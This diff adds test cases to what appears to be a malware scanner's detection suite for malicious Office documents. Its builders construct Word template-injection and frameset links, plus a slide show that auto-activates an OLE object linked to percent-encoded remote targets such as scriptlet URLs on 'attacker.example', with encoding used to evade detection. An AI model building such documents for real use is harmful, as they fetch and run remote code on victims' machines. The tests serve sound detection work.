@@ -263,6 +263,19 @@ TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
        templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"),
                      settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
        "MSWord.TemplateInjection.a"},
+      // Targets as Word resolves them, percent-decoded.
+      {"a remote template, percent-encoded",
+       templateParts(Rel("rId1", kAttached, "%68ttp://attacker.example/t.dotm", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       "MSWord.TemplateInjection.a"},
+      {"a local template with macros, its extension percent-encoded",
+       templateParts(Rel("rId1", kAttached, "file:///C:/T/evil.dot%6D", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       "MSWord.TemplateInjection.a"},
+      {"a local template without macros, its scheme percent-encoded",
+       templateParts(Rel("rId1", kAttached, "%66ile:///C:/T/normal.dotx", "External"),
+                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+       ""},
       {"the template not referenced",
        templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
        ""},
@@ -290,6 +303,15 @@ TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
                  "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
                  "</w:frame></w:frameset></w:webSettings>")},
        "MSWord.Framesetolelink.a"},
+      // Judged as the same page unencoded.
+      {"a frameset page on the local disk, its scheme percent-encoded",
+       {Part("word/_rels/webSettings.xml.rels",
+             RelationshipsWith(Rel("rId1", kFrame, "%66ile:///C:/T/f.html", "External"))),
+        Part("word/webSettings.xml",
+             t::XmlDecl() +
+                 "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
+                 "</w:frame></w:frameset></w:webSettings>")},
+       ""},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.what);
@@ -362,6 +384,35 @@ std::string utf16(const std::string& ascii, bool bom) {
   return out;
 }
 
+// A slide show (.ppsx) whose slide holds an OLE object linked to `target`,
+// shown and activated by its verb as the show starts.
+std::string slideShow(const t::TempDir& dir, const std::string& target) {
+  const std::string path = dir / "show.ppsx";
+  const std::string p = "http://schemas.openxmlformats.org/presentationml/2006/main";
+  t::BuildPackage(
+      path,
+      {"",
+       {},
+       {Part("[Content_Types].xml",
+             ContentTypesWith(Override("/ppt/presentation.xml",
+                                       "application/vnd.openxmlformats-officedocument.presentationml.slideshow.main+xml") +
+                              Override("/ppt/slides/slide1.xml",
+                                       "application/vnd.openxmlformats-officedocument.presentationml.slide+xml"))),
+        Part("ppt/presentation.xml", t::XmlDecl() + "<p:presentation xmlns:p=\"" + p + "\"/>"),
+        Part("ppt/slides/slide1.xml",
+             t::XmlDecl() + "<p:sld xmlns:p=\"" + p +
+                 "\" xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><p:cSld><p:spTree>"
+                 "<p:graphicFrame><p:nvGraphicFramePr><p:cNvPr id=\"4\" name=\"Object 3\"/></p:nvGraphicFramePr>"
+                 "<a:graphic xmlns:a=\"http://schemas.openxmlformats.org/drawingml/2006/main\"><a:graphicData>"
+                 "<p:oleObj r:id=\"rId1\" progId=\"\"><p:link updateAutomatic=\"1\"/></p:oleObj></a:graphicData>"
+                 "</a:graphic></p:graphicFrame></p:spTree></p:cSld><p:timing><p:tnLst><p:par><p:cTn id=\"1\">"
+                 "<p:childTnLst><p:cmd type=\"verb\" cmd=\"0\"><p:cBhvr><p:cTn id=\"2\" dur=\"1\">"
+                 "<p:stCondLst><p:cond delay=\"0\"/></p:stCondLst></p:cTn><p:tgtEl><p:spTgt spid=\"4\"/></p:tgtEl>"
+                 "</p:cBhvr></p:cmd></p:childTnLst></p:cTn></p:par></p:tnLst></p:timing></p:sld>"),
+        Part("ppt/slides/_rels/slide1.xml.rels", RelationshipsWith(Rel("rId1", kOleObject, target, "External")))}});
+  return path;
+}
+
 TEST(OoxmlExtendAttack, LinksAndFields) {
   struct Case {
     const char* what;
@@ -411,6 +462,14 @@ TEST(OoxmlExtendAttack, LinksAndFields) {
                             false))});
        },
        kOleLinkName},
+      // A slide show starts on opening, and Office fetches the link's
+      // target percent-decoded.
+      {"a slide show's OLE link to a percent-encoded web address",
+       [](const t::TempDir& d) { return slideShow(d, "%68ttp://attacker.example/x.sct"); }, kOleLinkName},
+      {"a slide show's OLE link to a percent-encoded scriptlet address",
+       [](const t::TempDir& d) { return slideShow(d, "%73cript:%68ttp%3A//attacker.example/x.sct"); }, kOleLinkName},
+      {"a slide show's OLE link to a percent-encoded share",
+       [](const t::TempDir& d) { return slideShow(d, "%66ile://srv/share/x.sct"); }, ""},
       {"a slide's OLE object linked to a share",
        [](const t::TempDir& d) {
          const std::string path = d / "s.pptx";
